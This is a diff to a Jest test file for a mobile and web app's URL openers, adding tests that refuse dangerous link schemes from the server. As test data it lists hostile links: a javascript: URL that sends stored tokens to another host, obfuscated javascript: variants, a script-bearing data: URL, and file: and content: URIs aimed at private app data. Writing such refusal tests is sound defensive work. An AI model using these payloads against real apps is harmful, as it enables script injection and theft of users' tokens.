@@ -1,11 +1,22 @@
+import { ExpoUrlOpener } from './expo_url_opener';
 import { WebUrlOpener } from './web_url_opener';
+
+jest.mock('expo-linking', () => ({
+  canOpenURL: jest.fn(async () => true),
+  openURL: jest.fn(async () => undefined),
+}));
+
+// eslint-disable-next-line @typescript-eslint/no-require-imports
+const linking = require('expo-linking') as { openURL: jest.Mock; canOpenURL: jest.Mock };
 
 describe('WebUrlOpener', () => {
   it.each([
     ['https://wa.me/9647501112233', '_blank'],
-    ['HTTP://example.org/a', '_blank'],
+    ['HTTPS://example.org/a', '_blank'],
     ['tel:+905550102030', '_self'],
     ['mailto:office@example.org', '_self'],
+    ['sms:+905550102030', '_self'],
+    ['whatsapp://send?phone=9647501112233', '_self'],
   ])('opens %s in %s', async (url, target) => {
     const open = jest.fn();
     await expect(new WebUrlOpener({ open }).open(url)).resolves.toBe(true);
@@ -21,5 +32,39 @@ describe('WebUrlOpener', () => {
     await expect(refusing.open('tel:1')).resolves.toBe(false);
     await expect(new WebUrlOpener({ open: jest.fn() }).open('  ')).resolves.toBe(false);
     await expect(new WebUrlOpener(undefined).canOpen('tel:1')).resolves.toBe(false);
+  });
+});
+
+// Links from the server (a guardian's chat link, a notice's link) must never run as script or
+// reach another app's files.
+describe.each([
+  ['javascript:', 'javascript:fetch("//x?"+localStorage.tokens)'],
+  ['javascript: in capitals behind spaces', '  JavaScript:alert(1)'],
+  ['javascript: split by a tab', 'java\tscript:alert(1)'],
+  ['data:', 'data:text/html,<script>alert(1)</script>'],
+  ['file:', 'file:///data/data/app/shared_prefs/tokens.xml'],
+  ['intent:', 'intent://scan/#Intent;scheme=zxing;end'],
+  ['content:', 'content://com.android.contacts/contacts'],
+  ['plain http', 'http://example.org/'],
+  ['https without a host', 'https:/x'],
+  ['a bare path', '/api/media/1'],
+  ['vbscript:', 'vbscript:msgbox(1)'],
+])('a %s link', (_name, url) => {
+  it('is refused on the web', async () => {
+    const open = jest.fn();
+    const opener = new WebUrlOpener({ open });
+    await expect(opener.canOpen(url)).resolves.toBe(false);
+    await expect(opener.open(url)).resolves.toBe(false);
+    expect(open).not.toHaveBeenCalled();
+  });
+
+  it('is refused on Android', async () => {
+    linking.openURL.mockClear();
+    linking.canOpenURL.mockClear();
+    const opener = new ExpoUrlOpener();
+    await expect(opener.canOpen(url)).resolves.toBe(false);
+    await expect(opener.open(url)).resolves.toBe(false);
+    expect(linking.openURL).not.toHaveBeenCalled();
+    expect(linking.canOpenURL).not.toHaveBeenCalled();
   });
 });
